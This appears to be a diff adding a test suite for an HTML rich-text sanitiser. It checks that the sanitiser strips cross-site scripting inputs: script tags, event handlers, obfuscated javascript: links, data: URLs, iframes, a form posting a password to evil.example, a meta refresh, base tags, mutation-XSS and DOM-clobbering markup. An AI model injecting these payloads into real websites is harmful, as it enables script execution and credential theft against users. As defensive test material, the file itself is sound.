@@ -1,0 +1,61 @@
+import { sanitizeRichText } from './rich-text';
+
+/** Parses sanitised output back into nodes, to look at what a browser would build from it. */
+function parse(html: string): HTMLElement {
+  const box = document.createElement('div');
+  box.innerHTML = sanitizeRichText(html);
+  return box;
+}
+
+function everyAttribute(root: HTMLElement): string[] {
+  return [...root.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${a.name}=${a.value}`));
+}
+
+describe('sanitizeRichText', () => {
+  it.each([
+    { name: 'a script element', html: '<p>Hi</p><script>window.hacked = 1</script>', kept: 'Hi' },
+    { name: 'an onerror handler', html: '<img src="x.png" onerror="window.hacked = 1">After', kept: 'After' },
+    { name: 'an svg onload handler', html: '<svg onload="window.hacked = 1"><circle r="2"></circle></svg>Text', kept: 'Text' },
+    { name: 'a javascript: link', html: '<a href="javascript:window.hacked = 1">Click</a>', kept: 'Click' },
+    { name: 'a javascript: link hidden by a tab and entities', html: '<a href="jav&#x09;ascript&colon;alert(1)">Click</a>', kept: 'Click' },
+    { name: 'a data: picture', html: '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">Pic', kept: 'Pic' },
+    { name: 'a data: address in srcset', html: '<img src="https://pics.example/a.jpg" srcset="https://pics.example/a.jpg 1x, data:image/png;base64,AA 2x">Pic', kept: 'Pic' },
+    { name: 'a data: link', html: '<a href="data:text/html,<script>alert(1)</script>">Open</a>', kept: 'Open' },
+    { name: 'an iframe', html: '<iframe src="https://evil.example" srcdoc="<script>parent.hacked=1</script>"></iframe>Rest', kept: 'Rest' },
+    { name: 'a style sheet restyling the app', html: '<style>ion-app { display: none }</style>Body', kept: 'Body' },
+    { name: 'an inline style that fetches', html: '<p style="background: url(https://track.example/pixel)">Styled</p>', kept: 'Styled' },
+    { name: 'a form posting elsewhere', html: '<form action="https://evil.example"><input name="password"><button>Go</button></form>Tail', kept: 'Tail' },
+    { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example">Stay', kept: 'Stay' },
+    { name: 'a base address', html: '<base href="https://evil.example/">Here', kept: 'Here' },
+    { name: 'mutation markup', html: '<math><mtext><table><mglyph><style><img src=x onerror="window.hacked=1">', kept: '' },
+    { name: 'a clobbering name', html: '<img name="cookie" id="location">Named', kept: 'Named' },
+  ])('removes $name and keeps the text around it', ({ html, kept }) => {
+    const box = parse(html);
+    expect(box.querySelector('script, iframe, style, form, input, button, meta, base, object, embed')).toBeNull();
+    for (const attribute of everyAttribute(box)) {
+      expect(attribute).not.toMatch(/^on/i);
+      expect(attribute).not.toMatch(/javascript:|data:|url\(/i);
+      expect(attribute).not.toMatch(/^(id|name)=(cookie|location)$/);
+    }
+    expect(box.textContent).toContain(kept);
+  });
+
+  it('keeps formatting: paragraphs, emphasis, lists and safe pictures', () => {
+    const box = parse('<p>One <b>bold</b> and <em>em</em></p><ul><li>item</li></ul><img src="https://pics.example/a.jpg" alt="A">');
+    expect(box.querySelector('p b')?.textContent).toBe('bold');
+    expect(box.querySelector('p em')?.textContent).toBe('em');
+    expect(box.querySelector('ul li')?.textContent).toBe('item');
+    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://pics.example/a.jpg');
+  });
+
+  it.each([
+    '<a href="https://yelvanto.example/tickets">Tickets</a>',
+    '<a href="https://yelvanto.example/tickets" target="_self" rel="opener">Tickets</a>',
+    '<a href="mailto:info@yelvanto.example">Tickets</a>',
+  ])('makes the link in %s open in a new window without access to the app', (html) => {
+    const link = parse(html).querySelector('a')!;
+    expect(link.getAttribute('target')).toBe('_blank');
+    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
+    expect(link.textContent).toBe('Tickets');
+  });
+});
